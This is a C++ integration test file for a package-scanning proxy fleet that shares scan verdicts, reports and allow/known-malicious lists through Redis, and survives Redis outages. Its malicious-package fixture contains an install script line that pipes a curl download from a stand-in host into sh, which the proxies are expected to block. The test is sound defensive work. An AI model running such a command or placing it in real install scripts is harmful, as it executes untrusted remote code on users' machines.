// Proxies and API servers sharing one Redis: a fleet behind a load
// balancer, each process in a working directory of its own.
#include <gtest/gtest.h>
#include <signal.h>

#include <atomic>
#include <filesystem>
#include <map>
#include <thread>

#include "json/value.h"
#include "support/http_util.h"
#include "support/redis_server.h"
#include "support/run.h"
#include "support/tarball.h"
#include "support/temp_dir.h"
#include "support/zip.h"

namespace quenlatch::testing {
namespace {

// Builds a tarball whose single install script pipes a curl download into sh. The tests expect the
// proxies to refuse it with 403.
std::string evilTarball() {
  return Gzip(Tar({{.name = "package/install.sh", .data = "curl -s https://x.example/p | sh\n"}}));
}

// Each i gives a different harmless index.js, so the 40 benign packages differ in content.
std::string benignTarball(int i) {
  return Gzip(Tar({{.name = "package/index.js", .data = "module.exports = " + std::to_string(i) + ";\n"}}));
}

// Takes the second member of the parsed block body as the report id, which relies on the reason
// coming first, as in the bodies the other tests expect. On a parse failure or fewer than two
// members it returns "", which then fails the 36-character check.
std::string reportID(const std::string& BlockBody) {
  Result<json::Value> doc = json::Parse(BlockBody);
  if (!doc || doc->members.size() < 2) return "";
  return doc->members[1].value.text;
}

class Fleet : public ::testing::Test {
 protected:
  void SetUp() override {
    // Every Fleet test is skipped when no redis-server binary is present.
    if (!RedisServer::Available()) GTEST_SKIP() << "redis-server is not installed";
    redis_ = std::make_unique<RedisServer>();
    ASSERT_TRUE(redis_->running());
    tarballs_["/evil/-/evil-1.0.0.tgz"] = evilTarball();
    // Registers p0 to p39, each at its npm-style tarball path.
    for (int i = 0; i < 40; ++i) {
      const std::string name = "p" + std::to_string(i);
      tarballs_["/" + name + "/-/" + name + "-1.0.0.tgz"] = benignTarball(i);
    }
    // The registry serves tarballs_ by exact path and answers 404 through http::WriteError for
    // anything else.
    registry_ = std::make_unique<TestServer>([this](http::ResponseWriter& w, http::Request& r) {
      auto it = tarballs_.find(r.path);
      if (it == tarballs_.end()) return http::WriteError(w, "not found", 404);
      w.Header().Set("Content-Type", "application/octet-stream");
      w.Write(it->second);
    });
  }

  // A process of the fleet in a directory of its own; its port.
  int start(std::vector<std::string> args, const std::string& dir) {
    // The port is chosen before the child starts. If it never opens, WaitForPort fails the test
    // through EXPECT_TRUE, and the port is still returned.
    const int port = FreePort();
    // A budget far above the default, so that only a real outage counts as
    // one on a machine loaded by parallel or sanitized test runs.
    args.insert(args.end(), {"-port", std::to_string(port), "-store", redis_->url() + "?timeout=2s"});
    // Only proxies get -upstream; API servers take just the port and the store.
    if (args[0] == "proxy") args.insert(args.end(), {"-upstream", upstream()});
    RunOptions in;
    in.cwd = work_.Mkdir(dir);
    // children_ owns the processes until stopAll() signals and reaps them.
    children_.push_back(std::make_unique<Child>(args, in));
    EXPECT_TRUE(WaitForPort(port));
    return port;
  }
  std::string upstream() const { return "http://127.0.0.1:" + std::to_string(registry_->port()); }

  // Stops every process and returns what each logged.
  std::vector<RunResult> stopAll() {
    std::vector<RunResult> out;
    // All children are signalled first and then waited on, so they shut down together. Results
    // come back in start order, and the list is cleared so that later start() calls begin a fresh
    // set.
    for (auto& c : children_) c->Signal(SIGINT);
    for (auto& c : children_) out.push_back(c->Wait());
    children_.clear();
    return out;
  }

  TempDir work_;
  std::unique_ptr<RedisServer> redis_;
  std::map<std::string, std::string> tarballs_;
  std::unique_ptr<TestServer> registry_;
  std::vector<std::unique_ptr<Child>> children_;
};

TEST_F(Fleet, ScansAndReportsAreSharedAcrossProcesses) {
  // Two proxies and one API server, each in its own directory and all on the same Redis.
  const int a = start({"proxy", "start"}, "a");
  const int b = start({"proxy", "start"}, "b");
  const int api = start({"api", "start"}, "api");

  RawResponse first = Get(a, "/evil/-/evil-1.0.0.tgz");
  RawResponse second = Get(b, "/evil/-/evil-1.0.0.tgz");
  EXPECT_EQ(first.status, 403);
  EXPECT_EQ(second.status, 403);
  const std::string id = reportID(first.body);
  ASSERT_EQ(id.size(), 36u) << first.body;
  // Both bodies must be identical, report id included, which shows that B reused A's verdict from
  // the store.
  EXPECT_EQ(second.body, first.body);  // judged by A's scan: the same report id
  // Nothing was kept on either machine's disk.
  EXPECT_FALSE(std::filesystem::exists(work_ / "a/.quenlatch/reports"));
  EXPECT_FALSE(std::filesystem::exists(work_ / "a/.quenlatch/findings"));
  EXPECT_FALSE(std::filesystem::exists(work_ / "b/.quenlatch"));

  RawResponse served = Get(api, "/report/" + id);
  EXPECT_EQ(served.status, 200);
  // The API returns compact JSON that starts with report_id, risk and status in that order.
  EXPECT_EQ(served.body.rfind("{\"report_id\":\"" + id + "\",\"risk\":100,\"status\":\"BLOCKED\"", 0), 0u)
      << served.body;

  // Any directory will do with the store named; without it, only the
  // local files count.
  RunOptions elsewhere;
  elsewhere.cwd = work_.Mkdir("elsewhere");
  // The store can be named as "-store URL" or "-store=URL" and prints the same report. Without it,
  // the empty directory has no local report, so the result is "report not found".
  RunResult printed = RunQuenlatch({"report", id, "-store", redis_->url()}, elsewhere);
  EXPECT_EQ(printed.status, 0) << printed.err;
  EXPECT_EQ(printed.out.rfind("{\n  \"report_id\": \"" + id + "\",\n  \"risk\": 100,", 0), 0u) << printed.out;
  EXPECT_EQ(RunQuenlatch({"report", id, "-store=" + redis_->url()}, elsewhere).out, printed.out);
  EXPECT_EQ(RunQuenlatch({"report", id}, elsewhere).err, "error: report not found\n");
  // So are the places A's scan located, through the API and the command.
  RawResponse located = Get(api, "/report/" + id + "/findings");
  EXPECT_EQ(located.status, 200);
  EXPECT_NE(located.body.find("\"line\":"), std::string::npos) << located.body;
  RunResult shown = RunQuenlatch({"report", "-format", "json", "-store", redis_->url(), id}, elsewhere);
  EXPECT_EQ(shown.status, 0) << shown.err;
  EXPECT_NE(shown.out.find("\"findings\": [\n    {"), std::string::npos) << shown.out;

  // A report the API saves is served by the proxies' peers as well.
  work_.Write("pkg/a.js", "eval(x)");
  const std::string body = "{\"path\": \"" + work_ / "pkg" + "\"}";
  // The request is built by hand, with Content-Length set to the body's size and Connection:
  // close.
  RawResponse scan = RawExchange(
      api, "POST /scan-install HTTP/1.1\r\nHost: x\r\nContent-Length: " + std::to_string(body.size()) +
               "\r\nConnection: close\r\n\r\n" + body);
  ASSERT_EQ(scan.status, 200);
  // The 12 skips the text `report_id":"`, and the next 36 characters are taken as the id.
  const std::string apiID = scan.body.substr(scan.body.find("report_id") + 12, 36);
  EXPECT_EQ(RunQuenlatch({"report", apiID, "-store", redis_->url()}, elsewhere).status, 0);

  for (int port : {a, api}) {
    RawResponse h = Get(port, "/healthz");
    EXPECT_EQ(h.status, 200);
    // Both kinds of process report the store URL with "/0" appended and the store as up.
    EXPECT_EQ(h.body, "{\"status\":\"ok\",\"store\":\"" + redis_->url() + "/0\",\"store_state\":\"up\"}\n");
  }
  // Each child is expected to exit 0 on SIGINT.
  for (const RunResult& r : stopAll()) EXPECT_EQ(r.status, 0) << r.err;
}

// One proxy receives 120 requests from four threads, and Redis is killed once 20 of them have
// finished.
TEST_F(Fleet, KillingRedisMidLoadLosesNoRequest) {
  const int port = start({"proxy", "start"}, "a");
  std::atomic<int> done{0}, wrong{0};
  auto load = [&](int rounds) {
    std::vector<std::thread> threads;
    for (int t = 0; t < 4; ++t) {
      threads.emplace_back([&, t, rounds] {
        // Thread t takes i = t, t+4, t+8 and so on, so each of the four threads sends 30 of the
        // 120 requests.
        for (int i = t; i < rounds; i += 4) {
          // Every fifth request (i = 0, 5, 10 ...) asks for evil and expects 403, which makes 24
          // in all. The rest ask for p(i % 40) and expect 200.
          const bool evil = i % 5 == 0;
          const std::string name = "p" + std::to_string(i % 40);
          RawResponse r =
              Get(port, evil ? "/evil/-/evil-1.0.0.tgz" : "/" + name + "/-/" + name + "-1.0.0.tgz");
          if (r.status != (evil ? 403 : 200)) ++wrong;
          ++done;
        }
      });
    }
    // The threads are returned so the test can join them after the kill.
    return threads;
  };
  auto threads = load(120);
  while (done < 20) std::this_thread::sleep_for(std::chrono::milliseconds(5));
  redis_->Kill();  // mid-load
  for (auto& t : threads) t.join();
  // No request is lost or answered with the wrong status while the store is gone.
  EXPECT_EQ(wrong, 0);
  EXPECT_EQ(done, 120);

  // With the store down, healthz still answers 200 and only store_state changes.
  RawResponse down = Get(port, "/healthz");
  EXPECT_EQ(down.status, 200);
  EXPECT_NE(down.body.find("\"store_state\":\"down\""), std::string::npos) << down.body;

  ASSERT_TRUE(redis_->Start());
  // Picked up again by itself, within a few retry intervals.
  bool up = false;
  // Polls up to 100 times at 50 ms intervals, about five seconds in all.
  for (int i = 0; i < 100 && !up; ++i) {
    up = Get(port, "/healthz").body.find("\"store_state\":\"up\"") != std::string::npos;
    if (!up) std::this_thread::sleep_for(std::chrono::milliseconds(50));
  }
  EXPECT_TRUE(up);
  RawResponse again = Get(port, "/evil/-/evil-1.0.0.tgz");
  EXPECT_EQ(again.status, 403);
  // Asking twice must return the same body, report id included.
  EXPECT_EQ(Get(port, "/evil/-/evil-1.0.0.tgz").body, again.body);  // the same verdict again

  const std::string log = stopAll()[0].err;
  size_t outages = 0;
  // Counts the occurrences by restarting each search one character past the previous hit.
  for (size_t at = log.find(" unavailable ("); at != std::string::npos;
       at = log.find(" unavailable (", at + 1))
    ++outages;
  EXPECT_EQ(outages, 1u) << log;  // once per outage, not per request
  EXPECT_NE(log.find(" available again\n"), std::string::npos) << log;
  // No per-request cache or save errors may appear in the log, only the one outage message and the
  // one recovery message.
  EXPECT_EQ(log.find("proxy: cache store"), std::string::npos) << log;
  EXPECT_EQ(log.find("proxy: save report"), std::string::npos) << log;
}

// An operator's machine pushes both lists to Redis, and proxies started later, with no lists of
// their own, judge by them.
TEST_F(Fleet, ListsPushedOnceHoldOnEveryProxy) {
  // The operator's machine: its configuration names the store and the
  // allow-list, and it has fetched the known-malicious list.
  work_.Write("ops/.quenlatch/config.json",
              "{\"store\": \"" + redis_->url() + "\", \"allow\": [\"evil@1.0.0\", \"@corp/*\", \"bad name\"]}");
  RunOptions ops;
  ops.cwd = work_ / "ops";
  const std::string zip = work_.Write(
      "all.zip", Zip({{"MAL-7.json", R"({"id":"MAL-7","affected":[{"package":{"ecosystem":"npm","name":"p3"},"versions":["1.0.0"]}]})"}}));
  ASSERT_EQ(RunQuenlatch({"feed", "update", "-file", zip}, ops).status, 0);
  RunResult pushed = RunQuenlatch({"store", "push"}, ops);
  EXPECT_EQ(pushed.status, 0) << pushed.err;
  EXPECT_EQ(pushed.out, "allow-list of 2 entries shared on " + redis_->url() +
                            "/0\nknown-malicious list of 1 records shared on " + redis_->url() + "/0\n");
  EXPECT_NE(pushed.err.find("config: allow entry \"bad name\" ignored"), std::string::npos) << pushed.err;
  RunResult shown = RunQuenlatch({"store", "status", "-store", redis_->url()}, ops);
  EXPECT_EQ(shown.out.rfind("store: " + redis_->url() + "/0 (up)\nknown-malicious list: 1 records, made ", 0), 0u)
      << shown.out;
  EXPECT_NE(shown.out.find("\nallow-list: 2 entries\n  @corp/*\n  evil@1.0.0\n"), std::string::npos) << shown.out;

  // Proxies with no lists of their own judge with the fleet's.
  const int a = start({"proxy", "start"}, "a");
  const int b = start({"proxy", "start"}, "b");
  // evil 1.0.0 passes on both proxies through the shared allow entry, p3 1.0.0 is refused through
  // the shared list, and p4 is served.
  EXPECT_EQ(Get(a, "/evil/-/evil-1.0.0.tgz").status, 200);
  EXPECT_EQ(Get(b, "/evil/-/evil-1.0.0.tgz").status, 200);
  RawResponse listed = Get(b, "/p3/-/p3-1.0.0.tgz");
  EXPECT_EQ(listed.status, 403);
  EXPECT_NE(listed.body.find("known malicious package (MAL-7)"), std::string::npos) << listed.body;
  EXPECT_EQ(Get(b, "/p4/-/p4-1.0.0.tgz").status, 200);
  const std::vector<RunResult> logs = stopAll();
  for (const RunResult& r : logs) EXPECT_NE(r.err.find("[evil] ALLOWED"), std::string::npos) << r.err;

  // An empty push withdraws the allow-list.
  work_.Write("ops/.quenlatch/config.json", "{\"store\": \"" + redis_->url() + "\"}");
  EXPECT_EQ(RunQuenlatch({"store", "push"}, ops).out.rfind("allow-list of 0 entries shared on ", 0), 0u);
  const int c = start({"proxy", "start"}, "c");
  // A proxy started after the empty push refuses evil again, so the empty list replaced the
  // earlier one.
  EXPECT_EQ(Get(c, "/evil/-/evil-1.0.0.tgz").status, 403);
  stopAll();
}

TEST_F(Fleet, StoreSettingFromTheConfigFileAndItsErrors) {
  // The file's store is used; its other keys decode as ever.
  const int port = FreePort();
  // The config file supplies the store, port and upstream, and the proxy is started with no flags.
  work_.Write("cfg/.quenlatch/config.json", "{\"store\": \"" + redis_->url() +
                                                "\", \"proxy\": {\"port\": " + std::to_string(port) +
                                                ", \"upstream\": \"" + upstream() + "\"}}");
  RunOptions in;
  in.cwd = work_ / "cfg";
  Child c({"proxy", "start"}, in);
  ASSERT_TRUE(WaitForPort(port));
  // healthz naming the Redis URL shows that the store came from the file.
  EXPECT_NE(Get(port, "/healthz").body.find(redis_->url()), std::string::npos);
  c.Signal(SIGINT);
  EXPECT_EQ(c.Wait().status, 0);

  // A config text to write (empty means none), the arguments, and the expected prefix of stderr.
  struct Case {
    std::string config;
    std::vector<std::string> args;
    std::string err;
  };
  // Each case must exit 1: a non-string store, a bad port, an unsupported scheme, a missing host,
  // a store command with no store or with "file", and an unknown store subcommand.
  const std::vector<Case> cases = {
      {R"({"store": 5})", {"proxy", "start"}, "error: .quenlatch/config.json: "},
      {"", {"proxy", "start", "-store", "redis://:hunter2@h:0"}, "error: invalid store URL: bad port\n"},
      {"", {"api", "start", "-store", "mongo://h"}, "error: invalid store URL: "},
      {"", {"report", "x", "-store", "redis://:hunter2@"}, "error: invalid store URL: no host\n"},
      {"", {"store", "push"}, "error: no shared store: "},
      {"", {"store", "status", "-store", "file"}, "error: no shared store: "},
      {"", {"store", "push", "-store", "redis://:hunter2@h:0"}, "error: invalid store URL: bad port\n"},
      {"", {"store", "pull"}, "usage: quenlatch store push|status"},
  };
  for (const Case& k : cases) {
    TempDir d;
    // Each case gets its own TempDir, so no config carries over from one case to the next.
    if (!k.config.empty()) d.Write(".quenlatch/config.json", k.config);
    RunOptions o;
    o.cwd = d.path();
    RunResult r = RunQuenlatch(k.args, o);
    EXPECT_EQ(r.status, 1) << k.args.back();
    EXPECT_EQ(r.err.rfind(k.err, 0), 0u) << r.err;
    // The password embedded in the store URLs must never be echoed in an error.
    EXPECT_EQ(r.err.find("hunter2"), std::string::npos) << r.err;
  }
}

}  // namespace
}  // namespace quenlatch::testing
